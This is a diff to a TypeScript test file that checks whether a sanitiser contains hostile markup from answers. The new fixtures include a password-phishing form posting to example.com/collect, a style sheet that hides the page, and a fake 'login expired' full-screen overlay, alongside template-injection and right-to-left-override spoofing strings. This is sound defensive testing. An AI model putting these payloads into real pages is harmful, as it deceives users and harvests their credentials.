@@ -88,6 +88,18 @@ const CORPUS: CorpusItem[] = [
   { label: 'template braces', text: `{{ constructor.constructor('${RAN}')() }}`, markup: false },
   { label: 'direction overrides', text: '\u202Egpj.exe\u202C 一食堂 \u200F\u2066订单\u2069', markup: false },
   { label: 'control characters', text: 'a\u0000b\u0007c\u001b[31m\r\n\t\uFEFFd', markup: false },
+  // Nothing here runs, but a style sheet restyles the whole app, a form posts what is typed into it
+  // to its author, and a fixed element covers the screen with whatever it says.
+  {
+    label: 'style sheet and form',
+    text: `<p>通知</p><style data-hostile>body{display:none}</style><form data-hostile action="https://example.com/collect"><input data-hostile name="password" placeholder="请输入支付密码"><button data-hostile>确认</button></form>`,
+    markup: true,
+  },
+  {
+    label: 'fixed overlay',
+    text: `<p data-hostile style="position:fixed;inset:0;z-index:9999;background:#fff">登录已过期，请重新登录</p>`,
+    markup: true,
+  },
   { label: 'very long text', text: '长'.repeat(4000) + 'x'.repeat(6000), markup: false },
 ]
 
@@ -109,6 +121,8 @@ function stringMembers(value: unknown): number {
 }
 
 const RUNNABLE_ELEMENTS = 'script, iframe, frame, object, embed, base, meta, link'
+/** Elements whose effect reaches past the rich text's box even when sanitised. */
+const REACHING_ELEMENTS = 'style, form, input, textarea, select, button'
 const ADDRESS_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data']
 
 /** Browsers ignore control characters and spaces around a scheme. */
@@ -128,8 +142,15 @@ function dangers(page: Element): string[] {
         if (tag !== 'img') found.push(`<${tag} ${attr}="javascript:…"> in the page`)
     }
     if (el.matches(RUNNABLE_ELEMENTS)) found.push(`<${tag}> in the page`)
-    if (el.hasAttribute('data-hostile') && !el.closest('[data-rich-text]'))
-      found.push(`<${tag}> from an answer shown as markup outside the rich text`)
+    if (!el.hasAttribute('data-hostile')) continue
+    const rich = el.closest<HTMLElement>('[data-rich-text]')
+    if (!rich) found.push(`<${tag}> from an answer shown as markup outside the rich text`)
+    else if (el.matches(REACHING_ELEMENTS)) found.push(`<${tag}> from an answer kept in the rich text`)
+    else if (
+      (el as HTMLElement).style.position === 'fixed' &&
+      !/paint|content|strict/.test(rich.style.contain)
+    )
+      found.push(`a fixed <${tag}> from an answer, not held inside the rich text`)
   }
   return found
 }
@@ -194,7 +215,7 @@ describe('markup from answers', () => {
       expect(dangers(page), item.label).not.toEqual([])
       wakeHandlers(page)
       await vi.advanceTimersByTimeAsync(10)
-      expect(payloadRan(), item.label).toBe(true)
+      if (item.text.includes(RAN)) expect(payloadRan(), item.label).toBe(true)
       page.remove()
     }
   })
